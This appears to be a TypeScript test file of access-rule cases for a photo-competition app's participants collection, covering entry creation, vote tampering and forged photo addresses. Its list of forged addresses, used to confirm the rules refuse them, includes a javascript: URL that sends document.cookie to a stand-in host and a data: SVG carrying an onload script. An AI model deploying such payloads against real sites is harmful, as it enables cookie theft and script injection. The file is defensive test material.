// The participants collection: entries and their photo addresses.
import { Increment, Timestamp } from '@kalvaro/model/values';
import {
  CURRENT,
  DAY,
  ENDED,
  entriesOf,
  entryFields,
  entryOf,
  expectEqual,
  longText,
  uploads,
  votesOf,
  type Capability,
  type Case,
} from './world';

/** Ways to show something else than an own upload under a download address; some only the cloud can tell. */
const FORGED_ADDRESSES: readonly (readonly [string, (own: string) => string, Capability[]?])[] = [
  ['on another host', (a) => a.replace(/^https?:\/\/[^/]+/, 'https://evil.example')],
  ['on another port of the same host', (a) => a.replace(/^(https?:\/\/[^/:]+):\d+/, '$1:9'), ['files']],
  ['behind a user part naming another host', (a) => a.replace(/^(https?:\/\/)/, '$1evil.example@')],
  ['protocol-relative, to another host', (a) => a.replace(/^https?:\/\/[^/]+/, '//evil.example')],
  ['a javascript: address', (a) => `javascript:fetch('//evil.example/?'+document.cookie)//${a}`],
  ['a data: address', () => 'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'],
  ['a file: address', (a) => a.replace(/^https?:\/\/[^/]+/, 'file://')],
  ['followed by a megabyte of text', (a) => `${a}#${longText(1_000_000)}`],
  ['given another parameter', (a) => `${a}${a.includes('?') ? '&' : '?'}x=1`],
];

export const participantCases: readonly Case[] = [
  // participants: entries
  {
    name: 'an entry as the app makes it: both photos, the entry and its contact',
    actor: 'newcomer',
    expect: 'allowed',
    needs: ['files'],
    run: async (s) => {
      const photos = await uploads(s);
      await s.set('participants', entryOf(s), entryFields(s, photos));
      await s.set('contacts', entryOf(s), { participantId: s.identifier, mobileNo: '03001234567', emailId: 'a@example.com' });
    },
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('newcomer'))), 0, 'votes'),
  },
  {
    name: "an entry written under the owner's identifier",
    actor: 'other',
    expect: 'refused',
    because: 'participant',
    run: (s, w) => s.set('participants', entryOf(w.as('owner')), entryFields(w.as('owner'), { thumb: 'x', original: 'y' })),
  },
  {
    name: 'an entry that starts with votes',
    actor: 'newcomer',
    expect: 'refused',
    because: '0 votes',
    needs: ['files'],
    run: async (s) => s.set('participants', entryOf(s), entryFields(s, await uploads(s), CURRENT, 100)),
  },
  {
    name: 'an entry in an ended competition',
    actor: 'newcomer',
    expect: 'refused',
    because: 'current competition',
    run: (s) => s.set('participants', entryOf(s, ENDED), entryFields(s, { thumb: 'x', original: 'y' }, ENDED)),
  },
  {
    name: "an entry showing another account's photos",
    actor: 'newcomer',
    expect: 'refused',
    because: 'own objects',
    // A second running competition, where the other account has photos but no entry yet.
    setup: (w) => w.seed('competitions', 'c2', { status: 'current', competitionId: 'c2', endDate: Timestamp.fromMicros(w.now() + DAY) }),
    run: async (s, w) => s.set('participants', entryOf(s, 'c2'), entryFields(s, await uploads(w.as('other'), 'c2'), 'c2')),
  },
  {
    name: 'an entry sent again with 0 likes, as a retry after a lost answer would send it',
    actor: 'newcomer',
    expect: 'refused',
    because: 'never replaced',
    setup: async (w) => {
      const s = w.as('newcomer');
      await s.set('participants', entryOf(s), entryFields(s, await uploads(s)));
      await w.seed('participants', entryOf(s), { ...(await w.peek('participants', entryOf(s)))!, votes: 121 });
    },
    run: async (s, w) => s.set('participants', entryOf(s), { ...(await w.peek('participants', entryOf(s)))!, votes: 0 }),
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('newcomer'))), 121, 'votes'),
  },
  {
    name: 'a banned account enters',
    actor: 'banned',
    expect: 'refused',
    because: 'banned',
    run: (s) => s.set('participants', entryOf(s), entryFields(s, { thumb: 'x', original: 'y' })),
  },
  { name: 'no account enters', actor: 'anonymous', expect: 'refused', run: (s) => s.set('participants', 'x-c1', { votes: 0 }) },
  {
    name: 'a signed-in account reads the entries of a competition',
    actor: 'other',
    expect: 'allowed',
    run: (s) => s.query({ collection: 'participants', where: { field: 'competitionId', equals: CURRENT } }),
  },
  {
    name: 'a signed-in account reads the top entries of the current competition as a window',
    actor: 'other',
    expect: 'allowed',
    run: async (s, w) => {
      const docs = await s.query({
        collection: 'participants',
        where: { field: 'competitionId', equals: CURRENT },
        orderByDesc: 'votes',
        limit: 50,
      });
      expectEqual(docs.map((d) => d.participantId).join(), [w.as('owner').identifier, s.identifier].join(), 'the window');
    },
  },
  {
    name: 'a signed-in account counts the entries before its own',
    actor: 'other',
    expect: 'allowed',
    run: async (s) => expectEqual(await s.countBefore(entriesOf(CURRENT), { id: entryOf(s), value: 1 }), 1, 'entries before'),
  },
  {
    name: 'no account counts entries',
    actor: 'anonymous',
    expect: 'refused',
    run: (s, w) => s.countBefore(entriesOf(CURRENT), { id: entryOf(w.as('other')), value: 1 }),
  },
  {
    name: "another account counts the owner's voter records",
    actor: 'other',
    expect: 'refused',
    run: (s, w) =>
      s.countBefore(
        { collection: 'voters', where: { field: 'voterId', equals: w.as('owner').uid }, orderByDesc: 'nextVote' },
        { id: 'x', value: 0 },
      ),
  },
  {
    name: 'votes set by hand',
    actor: 'owner',
    expect: 'refused',
    because: 'like or a credit',
    run: (s) => s.update('participants', entryOf(s), { votes: 1000 }),
  },
  {
    name: 'votes increased without a like or a credit',
    actor: 'owner',
    expect: 'refused',
    because: 'like or a credit',
    run: (s, w) => s.update('participants', entryOf(w.as('other')), { votes: new Increment(1) }),
  },
  {
    name: "a new account adds +1 to another's entry twenty times",
    actor: 'newcomer',
    expect: 'refused',
    because: 'like or a credit',
    run: async (s, w) => {
      for (let i = 0; i < 20; i++) await s.update('participants', entryOf(w.as('other')), { votes: new Increment(1) });
    },
    after: async (w) => expectEqual(await votesOf(w, entryOf(w.as('other'))), 1, 'votes'),
  },

  // participants: photo addresses
  {
    name: 'an entry with the download addresses of its own two uploads',
    actor: 'newcomer',
    expect: 'allowed',
    run: async (s) => s.set('participants', entryOf(s), entryFields(s, await uploads(s))),
  },
  {
    name: "an entry with the cloud's relative download addresses",
    actor: 'newcomer',
    expect: 'allowed',
    needs: ['files'],
    run: async (s) => {
      const { thumb, original } = await uploads(s);
      await s.set('participants', entryOf(s), entryFields(s, { thumb: new URL(thumb).pathname, original: new URL(original).pathname }));
    },
  },
  ...FORGED_ADDRESSES.map(([how, forge, needs]): Case => ({
    name: `an entry whose full photo address is ${how}`,
    actor: 'newcomer',
    expect: 'refused',
    because: 'own objects',
    needs,
    run: async (s) => {
      const photos = await uploads(s);
      await s.set('participants', entryOf(s), entryFields(s, { ...photos, original: forge(photos.original) }));
    },
    after: async (w) => expectEqual(await w.peek('participants', entryOf(w.as('newcomer'))), undefined, 'entry'),
  })),
  {
    name: 'an entry showing its thumbnail as the full photo',
    actor: 'newcomer',
    expect: 'refused',
    because: 'own objects',
    run: async (s) => {
      const { thumb } = await uploads(s);
      await s.set('participants', entryOf(s), entryFields(s, { thumb, original: thumb }));
    },
  },
  {
    name: 'an entry showing its own photos of another competition',
    actor: 'newcomer',
    expect: 'refused',
    because: 'own objects',
    // Photos go up only while their competition runs: a second running competition has them.
    setup: (w) => w.seed('competitions', 'c2', { status: 'current', competitionId: 'c2', endDate: Timestamp.fromMicros(w.now() + DAY) }),
    run: async (s) => s.set('participants', entryOf(s), entryFields(s, await uploads(s, 'c2'))),
  },
];
